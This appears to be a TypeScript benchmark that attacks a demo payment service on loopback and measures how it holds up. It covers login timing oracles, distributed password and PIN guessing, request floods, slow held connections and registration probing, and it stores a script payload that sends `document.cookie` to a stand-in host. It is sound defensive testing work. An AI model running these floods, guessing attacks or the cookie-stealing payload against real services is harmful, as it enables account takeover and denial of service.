// `npm run bench:service` (and the last section of `npm run bench`): the demo service as an attacker and a
// load generator see it. Whether login time tells registered numbers from unknown ones, what a static file
// and a balance read wait while 300 logins are under way, how many PIN and password guesses are answered;
// then what strangers can do to an agent: guess the agent's password from many addresses, flood one
// connection, hold connections (from one address and from a crowd), fill the line of login checks from a
// crowd, hash new team members, store a script, register passwords that can never log in, probe
// registrations, fill the demo bank, lock an agent out from another site's page, and one agent's long
// reports against everyone else's requests. Every load
// targets loopback only (its many addresses play the strangers), is bounded in count and time, and stops by
// itself. It prints numbers and never fails on them.
import { spawn } from "node:child_process";
import { mkdtempSync, rmSync } from "node:fs";
import { request } from "node:http";
import { connect } from "node:net";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { fileURLToPath, pathToFileURL } from "node:url";
import { hashSecretSync } from "../server/hashing";
import { routeTable } from "../server/http";
import { startServer } from "../server/main";
import { modules } from "../server/modules";
import type { RunningService } from "../server/service";
import { createUser } from "../server/users";

const RETAILER = { username: "9000000001", password: "Demo@1234", pin: "1234" };
// Never the retailer, whose balance the load figure reads.
const REGISTERED = ["9000000002", "9000000003", "9000000004", "9000000005", "9000000006", "9000000007"];
const SAMPLES = 30;
const LOGINS_UNDER_WAY = 300;
const GUESSES = 30;

interface Answer {
  ms: number;
  status: number;
  type: string;
  /** The Content-Security-Policy header, empty when there is none. */
  policy: string;
  json: Record<string, unknown>;
}

function call(
  base: string,
  method: "GET" | "POST",
  path: string,
  fields?: Record<string, string>,
  from = "127.0.0.1",
) {
  const url = new URL(path, base);
  const body = fields === undefined ? undefined : new URLSearchParams(fields).toString();
  const started = performance.now();
  return new Promise<Answer>((done, fail) => {
    const req = request(
      url,
      {
        method,
        agent: false,
        localAddress: from,
        headers: body === undefined ? {} : { "Content-Type": "application/x-www-form-urlencoded" },
      },
      (res) => {
        const chunks: Buffer[] = [];
        res.on("data", (chunk: Buffer) => chunks.push(chunk));
        res.on("end", () => {
          const text = Buffer.concat(chunks).toString("utf8");
          let json: Record<string, unknown> = {};
          try {
            json = JSON.parse(text) as Record<string, unknown>;
          } catch {}
          done({
            ms: performance.now() - started,
            status: res.statusCode ?? 0,
            type: String(res.headers["content-type"] ?? ""),
            policy: String(res.headers["content-security-policy"] ?? ""),
            json,
          });
        });
      },
    );
    req.on("error", fail);
    req.end(body);
  });
}

const median = (values: number[]) => {
  const sorted = [...values].sort((a, b) => a - b);
  return sorted[Math.floor(sorted.length / 2)] ?? Number.NaN;
};
const ms = (value: number) => `${value.toFixed(1)} ms`;
const login = (base: string, username: string, password: string, from?: string) =>
  call(base, "POST", "andraid_apis/login_app.php", { username, password }, from);
/** The nth of loopback's many addresses beyond 127.0.0.1, each a stranger of its own. */
const stranger = (n: number) => `127.0.${1 + Math.floor(n / 250)}.${1 + (n % 250)}`;

/** Login time of registered numbers with a wrong password against unknown numbers, interleaved. */
async function oracle(base: string): Promise<string[]> {
  const registered: number[] = [];
  const unknown: number[] = [];
  for (let i = 0; i < SAMPLES; i++) {
    // Spread over several users, so that no user name reaches its limit of wrong passwords.
    const user = REGISTERED[i % REGISTERED.length] ?? "";
    registered.push((await login(base, user, `wrong-${i}`)).ms);
    unknown.push((await login(base, `93${String(i).padStart(8, "0")}`, `wrong-${i}`)).ms);
  }
  const [a, b] = [median(registered), median(unknown)];
  return [
    `login, registered number, wrong password: median ${ms(a)} (${SAMPLES} samples)`,
    `login, unknown number:                    median ${ms(b)}; ratio ${(a / b).toFixed(2)} (goal: within 20 %)`,
  ];
}

/** A static file and a balance read, sent while a burst of wrong-password logins is being answered. */
async function underLoad(base: string): Promise<string[]> {
  await login(base, RETAILER.username, RETAILER.password);
  const started = performance.now();
  // Half for registered numbers, half for unknown ones, every password wrong, from 30 addresses: one
  // address may hold only a few places in the line of login checks.
  const burst = Array.from({ length: LOGINS_UNDER_WAY }, (_, i) => {
    const user = i % 2 === 0 ? REGISTERED[(i / 2) % REGISTERED.length] : `94${String(i).padStart(8, "0")}`;
    return login(base, user ?? "", "not-the-password", stranger(i % 30)).catch(() => null);
  });
  await new Promise((resolve) => setTimeout(resolve, 50));
  const [file, balance] = await Promise.all([
    call(base, "GET", "media/banner-recharge.svg"),
    call(base, "POST", "andraid_apis/user_info.php", {
      username: RETAILER.username,
      password: RETAILER.password,
    }),
  ]);
  const answered = (await Promise.all(burst)).filter((a) => a !== null).length;
  const total = performance.now() - started;
  return [
    `while ${LOGINS_UNDER_WAY} logins are under way (goal: both within 200 ms): static file ${ms(file.ms)} (HTTP ${file.status}), balance read ${ms(balance.ms)} (${balance.json.amount_balance === undefined ? "refused" : "answered"})`,
    `the ${LOGINS_UNDER_WAY} logins: ${answered} answered in ${ms(total)}`,
  ];
}

/** Wrong PINs on a recharge above the balance (the right PIN would say the balance is short), then wrong passwords. */
async function guessing(base: string): Promise<string[]> {
  const recharge = (pin: string) =>
    call(base, "POST", "andraid_apis/recharge.php", {
      number: "9812345672",
      provider: "1",
      amount: "99999",
      circle: "Delhi NCR",
      pin,
      username: RETAILER.username,
      password: RETAILER.password,
    });
  let answeredPins = 0;
  for (let i = 0; i < GUESSES; i++) {
    const reply = await recharge(String(9000 + i));
    if (reply.json.error_msg === "Invalid Transaction PIN") answeredPins++;
  }
  const right = await recharge(RETAILER.pin);
  let answeredPasswords = 0;
  for (let i = 0; i < GUESSES; i++) {
    const reply = await login(base, "9000000008", `guess-${i}`);
    if (reply.json.error_msg === "Invalid username or password") answeredPasswords++;
  }
  return [
    `wrong PINs answered "Invalid Transaction PIN": ${answeredPins} of ${GUESSES}; then the right PIN: "${String(right.json.error_msg)}"`,
    `wrong passwords answered "Invalid username or password": ${answeredPasswords} of ${GUESSES}`,
  ];
}

const SANDBOX_POLICY = "default-src 'none'; sandbox";
const seconds = (value: number) => `${(value / 1000).toFixed(2)} s`;
const pay = (base: string, i: number) =>
  call(base, "POST", "andraid_apis/recharge.php", {
    number: `98123${String(40_000 + i).padStart(5, "0")}`,
    provider: "1",
    amount: "10",
    circle: "Delhi NCR",
    pin: RETAILER.pin,
    username: RETAILER.username,
    password: RETAILER.password,
  });

/**
 * 1,000 wrong passwords for the retailer's number from 100 other addresses while the retailer, logged in a
 * moment before, keeps paying; then the service restarts (forgetting remembered logins, keeping every count)
 * and the retailer logs in afresh from its own address.
 */
async function strangersGuess(): Promise<string[]> {
  const dir = mkdtempSync(join(tmpdir(), "qp-bench-"));
  const dbPath = join(dir, "demo.sqlite");
  try {
    let service = await startServer({ port: 0, dbPath, distDir: "dist" });
    await login(service.url, RETAILER.username, RETAILER.password);
    let done = false;
    const guesses = Promise.all(
      Array.from({ length: 100 }, async (_, address) => {
        for (let i = 0; i < 10; i++) {
          await login(service.url, RETAILER.username, `guess-${address}-${i}`, stranger(address)).catch(
            () => null,
          );
        }
      }),
    ).then(() => {
      done = true;
    });
    const payments: Answer[] = [];
    while (!done || payments.length < 5) {
      payments.push(await pay(service.url, payments.length));
      await new Promise((resolve) => setTimeout(resolve, 200));
    }
    await guesses;
    const refused = payments.filter((p) => p.json.error !== "0");
    await service.close();
    service = await startServer({ port: 0, dbPath, distDir: "dist" });
    const fresh = await login(service.url, RETAILER.username, RETAILER.password);
    const guesser = await login(service.url, RETAILER.username, "one-more-guess", stranger(0));
    await service.close();
    return [
      `1,000 wrong passwords for the agent from 100 addresses: the remembered agent paid ${payments.length} times meanwhile, ${refused.length} refused${refused[0] ? ` ("${String(refused[0].json.error_msg)}")` : ""}`,
      `  then, after a restart, a fresh login from the agent's own address: ${fresh.json.error === 0 ? "accepted" : `"${String(fresh.json.error_msg)}"`} in ${seconds(fresh.ms)} (goal: within 3 s); one more wrong try from a guessing address: "${String(guesser.json.error_msg)}"`,
    ];
  } finally {
    rmSync(dir, { recursive: true, force: true });
  }
}

/** Every endpoint's reply and its policy; a script stored in a loan name, read back as a page would be. */
async function scriptInReply(base: string): Promise<string[]> {
  const routes = [...routeTable(modules)].filter(([, endpoint]) => endpoint.replyType !== "page");
  let sandboxed = 0;
  for (const [path, endpoint] of routes) {
    const fields = { username: RETAILER.username, password: RETAILER.password };
    const answer =
      endpoint.method === "GET"
        ? await call(base, "GET", `${path}?${new URLSearchParams(fields)}`)
        : await call(base, "POST", path, fields);
    if (answer.policy === SANDBOX_POLICY) sandboxed++;
  }
  const script = `<script>fetch("//127.0.0.1:9/"+document.cookie)</script>`;
  const stored = await call(base, "POST", "andraid_apis/apply_loan.php", {
    ...LOAN_FORM,
    name: `${script}${"x".repeat(60_000)}`,
    username: RETAILER.username,
    password: RETAILER.password,
  });
  const shortScript = await call(base, "POST", "andraid_apis/apply_loan.php", {
    ...LOAN_FORM,
    name: script,
    username: RETAILER.username,
    password: RETAILER.password,
  });
  const status = await call(base, "POST", "andraid_apis/check_loan_status", {
    username: RETAILER.username,
    password: RETAILER.password,
  });
  return [
    `endpoint replies under "${SANDBOX_POLICY}": ${sandboxed} of ${routes.length}`,
    `a 60,000-character loan name: "${String(stored.json.msg ?? stored.json.error_msg)}"; a short <script> name: ${shortScript.json.error === "0" ? "stored" : "refused"}, read back as ${status.type} under ${status.policy === "" ? "no policy" : `"${status.policy}"`}`,
  ];
}

const LOAN_FORM = {
  mobile: "9845012345",
  aadhaar: "",
  pan: "",
  address: "12 MG Road, Pune",
  pincode: "411001",
  employment_type: "Salaried",
  loan_type: "Personal Loan",
  loan_amount: "50000",
  income: "30000",
  ref1_name: "",
  ref1_mobile: "",
  ref2_name: "",
  ref2_mobile: "",
};

/** 3,000 wrong logins written back to back on one connection, and an honest first login from elsewhere. */
async function pipelinedFlood(base: string): Promise<string[]> {
  const { hostname, port } = new URL(base);
  const requests = Array.from({ length: 3_000 }, (_, i) => {
    const body = `username=97${String(i).padStart(8, "0")}&password=wrong-password-${i}`;
    return `POST /andraid_apis/login_app.php HTTP/1.1\r\nHost: ${hostname}\r\nContent-Type: application/x-www-form-urlencoded\r\nContent-Length: ${body.length}\r\n\r\n${body}`;
  }).join("");
  const socket = connect({ host: hostname, port: Number(port), localAddress: stranger(300) });
  let answered = 0;
  socket.on("data", (chunk: Buffer) => {
    answered += chunk.toString("latin1").split("HTTP/1.1 200").length - 1;
  });
  socket.on("error", () => {});
  const closed = new Promise<void>((done) => socket.on("close", () => done()));
  socket.write(requests);
  await new Promise((resolve) => setTimeout(resolve, 100));
  const honest = await login(base, "9000000004", "Demo@1234");
  // Closed by the client 2 s after writing, as the flood of the measurement was, if the service has not.
  const closer = setTimeout(() => socket.destroy(), 2_000);
  await closed;
  clearTimeout(closer);
  return [
    `3,000 logins pipelined on one connection (${Math.round(Buffer.byteLength(requests) / 1024)} KB): ${answered} answered before it closed; an honest first login from another address: ${honest.json.error === 0 ? "accepted" : `"${String(honest.json.error_msg)}"`} in ${seconds(honest.ms)} (goal: within 3 s)`,
  ];
}

/** 600 slow sockets and 2,000 keep-alive connections from one address; 100 honest balance reads from another. */
async function heldConnections(base: string): Promise<string[]> {
  await login(base, RETAILER.username, RETAILER.password);
  const attackers = spawn(
    process.execPath,
    [
      "--import",
      "tsx",
      fileURLToPath(new URL("./attackers.ts", import.meta.url)),
      base,
      stranger(400),
      "25",
      "600",
      "2000",
    ],
    { stdio: ["ignore", "pipe", "inherit"] },
  );
  let report = "";
  const exited = new Promise<void>((done) => attackers.once("exit", () => done()));
  await new Promise<void>((ready) =>
    attackers.stdout.on("data", (chunk: Buffer) => {
      report += chunk.toString("utf8");
      if (report.includes("holding")) ready();
    }),
  );
  // Let the connections pile up before the honest client comes.
  await new Promise((resolve) => setTimeout(resolve, 3_000));
  const times: number[] = [];
  let succeeded = 0;
  for (let i = 0; i < 100; i++) {
    const answer = await call(base, "POST", "andraid_apis/user_info.php", {
      username: RETAILER.username,
      password: RETAILER.password,
    }).catch(() => null);
    if (answer !== null) times.push(answer.ms);
    if (answer?.json.amount_balance !== undefined && answer.ms <= 2_000) succeeded++;
    await new Promise((resolve) => setTimeout(resolve, 100));
  }
  attackers.kill("SIGTERM");
  await exited;
  const held = /opened (\d+), cut off (\d+)/.exec(report);
  return [
    `600 slow sockets and 2,000 keep-alive connections from one address${held ? ` (${held[1]} opened, ${held[2]} cut off)` : ""}: ${succeeded} of 100 honest balance reads from another address succeeded within 2 s (goal: at least 95); slowest ${ms(Math.max(...times))}, median ${ms(median(times))}`,
  ];
}

const pause = (msOf: number) => new Promise((resolve) => setTimeout(resolve, msOf));
const percentile = (values: number[], p: number) => {
  const sorted = [...values].sort((a, b) => a - b);
  return sorted[Math.min(sorted.length - 1, Math.floor(sorted.length * p))] ?? Number.NaN;
};

/** Agents created for a figure, each able to log in afresh once (the service remembers a proven login). */
function benchAgents(service: RunningService, count: number, prefix: string) {
  const passwordHash = hashSecretSync(RETAILER.password);
  const pinHash = hashSecretSync(RETAILER.pin);
  return Array.from({ length: count }, (_, i) => {
    const username = `${prefix}${String(i).padStart(10 - prefix.length, "0")}`;
    createUser(service.db, {
      username,
      passwordHash,
      pinHash,
      name: "Bench Agent",
      role: "Retailer",
      parentId: null,
    });
    return username;
  });
}

/** A process of its own that holds or reads, started and awaited until it says it has begun. */
async function helper(script: string, args: string[], ready: string) {
  const child = spawn(
    process.execPath,
    ["--import", "tsx", fileURLToPath(new URL(script, import.meta.url)), ...args],
    {
      stdio: ["ignore", "pipe", "inherit"],
    },
  );
  let report = "";
  const exited = new Promise<void>((done) => child.once("exit", () => done()));
  await new Promise<void>((started) =>
    child.stdout.on("data", (chunk: Buffer) => {
      report += chunk.toString("utf8");
      if (report.includes(ready)) started();
    }),
  );
  return {
    stop: async () => {
      child.kill("SIGTERM");
      await exited;
      return report;
    },
    exited: async () => {
      await exited;
      return report;
    },
  };
}

/** 8 addresses × 128 trickling connections, reconnecting when cut; 100 honest balance reads from another. */
async function crowdHoldsConnections(base: string): Promise<string[]> {
  await login(base, RETAILER.username, RETAILER.password);
  const crowd = Array.from({ length: 8 }, (_, i) => stranger(500 + i)).join(",");
  const attackers = await helper("./attackers.ts", [base, crowd, "25", "128", "0"], "holding");
  await pause(3_000);
  const times: number[] = [];
  let succeeded = 0;
  for (let i = 0; i < 100; i++) {
    const answer = await call(base, "POST", "andraid_apis/user_info.php", {
      username: RETAILER.username,
      password: RETAILER.password,
    }).catch(() => null);
    if (answer !== null) times.push(answer.ms);
    if (answer?.json.amount_balance !== undefined && answer.ms <= 2_000) succeeded++;
    await pause(100);
  }
  const report = await attackers.stop();
  const held = /opened (\d+), cut off (\d+)/.exec(report);
  return [
    `8 addresses × 128 trickling connections, reconnecting when cut${held ? ` (${held[1]} opened, ${held[2]} cut off)` : ""}: ${succeeded} of 100 honest balance reads from another address answered within 2 s (goal: at least 95)${times.length > 0 ? `; median ${ms(median(times))}` : ""}`,
  ];
}

/** 20 addresses each keeping 10 wrong logins in flight; 10 fresh logins of agents meanwhile. */
async function crowdFillsLoginLine(base: string, service: RunningService): Promise<string[]> {
  const agents = benchAgents(service, 10, "95");
  let flooding = true;
  let sent = 0;
  const deadline = Date.now() + 90_000;
  const flood = Promise.all(
    Array.from({ length: 200 }, async (_, i) => {
      while (flooding && Date.now() < deadline) {
        sent++;
        await login(
          base,
          `96${String(sent).padStart(8, "0")}`,
          "wrong-password",
          stranger(700 + (i % 20)),
        ).catch(() => null);
      }
    }),
  );
  await pause(1_000);
  const fresh: Answer[] = [];
  for (const username of agents) fresh.push(await login(base, username, RETAILER.password));
  flooding = false;
  await flood;
  const inTime = fresh.filter((a) => a.json.error === 0 && a.ms <= 5_000).length;
  const busy = fresh.filter((a) => a.json.error !== 0).length;
  return [
    `20 addresses × 10 wrong logins in flight (${sent} sent): ${inTime} of 10 fresh logins within 5 s (goal: 9), ${busy} refused; slowest ${seconds(Math.max(...fresh.map((a) => a.ms)))}`,
  ];
}

/** A self-registered stranger adding team members, 16 at once for 10 s, while the agent pays and others log in. */
async function strangerAddsMembers(base: string, service: RunningService): Promise<string[]> {
  const from = stranger(800);
  const me = { username: "9111177001", password: "Stranger@123" };
  await call(
    base,
    "POST",
    "andraid_apis/self_register.php",
    {
      name: "Stranger Stores",
      mobile: me.username,
      email: "s@example.com",
      password: me.password,
      pin: "1111",
    },
    from,
  );
  await login(base, me.username, me.password, from);
  await login(base, RETAILER.username, RETAILER.password);
  const agents = benchAgents(service, 3, "97");
  let flooding = true;
  let added = 0;
  let member = 0;
  const until = Date.now() + 10_000;
  const flood = Promise.all(
    Array.from({ length: 16 }, async () => {
      while (flooding && Date.now() < until) {
        const mobile = `93555${String(member++).padStart(5, "0")}`;
        const answer = await call(
          base,
          "POST",
          "andraid_apis/add_team.php",
          {
            name: "Flood",
            company_name: "Flood",
            mobile,
            email: "f@example.com",
            user_address: "1 Road",
            ...me,
          },
          from,
        ).catch(() => null);
        if (answer?.json.error === 0) added++;
      }
    }),
  );
  await pause(500);
  const payments: number[] = [];
  for (let i = 0; i < 10; i++) payments.push((await pay(base, 500 + i)).ms);
  const logins: number[] = [];
  for (const username of agents) logins.push((await login(base, username, RETAILER.password)).ms);
  flooding = false;
  await flood;
  return [
    `a logged-in stranger adding team members, 16 at once for 10 s: ${added} accounts created; the agent's 10 payments meanwhile median ${ms(median(payments))}, slowest ${ms(Math.max(...payments))}; 3 fresh logins slowest ${ms(Math.max(...logins))}`,
  ];
}

/** Registration tries of registered numbers from one address: how many are answered. */
async function registrationProbe(base: string): Promise<string[]> {
  const answers: string[] = [];
  const started = performance.now();
  for (let i = 0; i < 200; i++) {
    const answer = await call(
      base,
      "POST",
      "andraid_apis/self_register.php",
      {
        name: "Probe",
        mobile: REGISTERED[i % REGISTERED.length] ?? "",
        email: "p@example.com",
        password: "Probe@1234",
        pin: "1234",
      },
      stranger(900),
    );
    answers.push(String(answer.json.error_msg));
  }
  const told = answers.filter((m) => m === "This mobile number is already registered").length;
  return [
    `200 registration tries of registered numbers from one address in ${seconds(performance.now() - started)}: ${told} told "already registered", ${answers.length - told} refused${told < answers.length ? ` ("${answers.at(-1)}")` : ""}`,
  ];
}

/** Demo-bank answers for references the service never issued. */
async function demoBankFill(base: string, service: RunningService): Promise<string[]> {
  const rows = () =>
    (service.db.prepare("SELECT COUNT(*) AS n FROM upi_bank_payments").get() as { n: number }).n;
  const before = rows();
  const started = performance.now();
  for (let i = 0; i < 2_000; i++) {
    await call(base, "POST", "demo_bank/upi_payment", {
      pa: "quorvanipay@demobank",
      tr: String(500_000 + i),
      am: "10",
      status: "SUCCESS",
    });
  }
  return [
    `2,000 demo-bank answers for references never issued, in ${seconds(performance.now() - started)}: ${rows() - before} rows kept`,
  ];
}

/** Twelve images on another site's page with wrong passwords for the agent, then the agent's own login. */
async function otherSiteLocksOut(base: string): Promise<string[]> {
  const image = (password: string) =>
    new Promise<number>((done, fail) => {
      const query = new URLSearchParams({ username: "9000000005", password, number: "9812345672" });
      const req = request(
        new URL(`andraid/RchMobSearch.php?${query}`, base),
        {
          agent: false,
          headers: { "Sec-Fetch-Site": "cross-site", "Sec-Fetch-Mode": "no-cors", "Sec-Fetch-Dest": "image" },
        },
        (res) => {
          res.resume();
          res.on("end", () => done(res.statusCode ?? 0));
        },
      );
      req.on("error", fail);
      req.end();
    });
  const statuses = await Promise.all(Array.from({ length: 12 }, (_, i) => image(`wrong-${i}`)));
  const own = await login(base, "9000000005", "Demo@1234");
  return [
    `12 images on another site with wrong passwords for an agent: HTTP ${[...new Set(statuses)].join(", ")}; then the agent's own login: ${own.json.error === 0 ? "accepted" : `"${String(own.json.error_msg)}"`}`,
  ];
}

/** One agent reading its 1.1 MB ledger on 32 connections for 12 s; another agent's balance reads and the app's page meanwhile. */
async function longReports(base: string): Promise<string[]> {
  await login(base, RETAILER.username, RETAILER.password);
  await login(base, "9000000002", "Demo@1234");
  const readers = await helper(
    "./report-readers.ts",
    [base, "12", "32", RETAILER.username, RETAILER.password],
    "reading",
  );
  await pause(1_000);
  const balances: number[] = [];
  const pages: number[] = [];
  const until = Date.now() + 9_000;
  while (Date.now() < until) {
    balances.push(
      (
        await call(base, "POST", "andraid_apis/user_info.php", {
          username: "9000000002",
          password: "Demo@1234",
        })
      ).ms,
    );
    pages.push((await call(base, "GET", "")).ms);
    await pause(50);
  }
  const report = await readers.exited();
  const read = /read (\d+), refused (\d+)/.exec(report);
  return [
    `one agent reading its ledger on 32 connections${read ? ` (${read[1]} read, ${read[2]} refused as busy)` : ""}: another agent's balance read p95 ${ms(percentile(balances, 0.95))} (goal: within 500 ms), median ${ms(median(balances))}; the app's page p95 ${ms(percentile(pages, 0.95))} (${balances.length} samples)`,
  ];
}

/** Passwords that registered before and could never log in, or logged in with less than was registered. */
async function unusablePasswords(base: string): Promise<string[]> {
  const register = (mobile: string, password: string) =>
    call(base, "POST", "andraid_apis/self_register.php", {
      name: "Bench Stores",
      mobile,
      email: "bench@example.com",
      password,
      pin: "1234",
    });
  const emoji = await register("9111199001", "😀".repeat(70));
  const nul = await register("9111199002", `a${"\0".repeat(7)}`);
  return [
    `registering 70 emoji: "${String(emoji.json.error_msg)}"; "a" and seven NULs: "${String(nul.json.error_msg)}"`,
  ];
}

export async function serviceLoad(): Promise<string[]> {
  const lines: string[] = [];
  for (const figure of [
    oracle,
    underLoad,
    guessing,
    scriptInReply,
    pipelinedFlood,
    heldConnections,
    crowdHoldsConnections,
    crowdFillsLoginLine,
    strangerAddsMembers,
    unusablePasswords,
    registrationProbe,
    demoBankFill,
    otherSiteLocksOut,
    longReports,
  ]) {
    // A fresh database for each figure, so that one figure's guesses do not lock another's users.
    const service = await startServer({ port: 0, dbPath: ":memory:", distDir: "dist" });
    try {
      lines.push(...(await figure(service.url, service)));
    } finally {
      await service.close();
    }
  }
  lines.push(...(await strangersGuess()));
  return lines;
}

/** The section as `npm run bench` prints it. */
export async function printServiceLoad(): Promise<void> {
  console.log(
    `\nDemo service under attack and load (loopback, one process):\n${(await serviceLoad()).join("\n")}`,
  );
}

if (process.argv[1] !== undefined && import.meta.url === pathToFileURL(process.argv[1]).href) {
  printServiceLoad().catch((error: unknown) => {
    console.error(error);
    process.exit(1);
  });
}
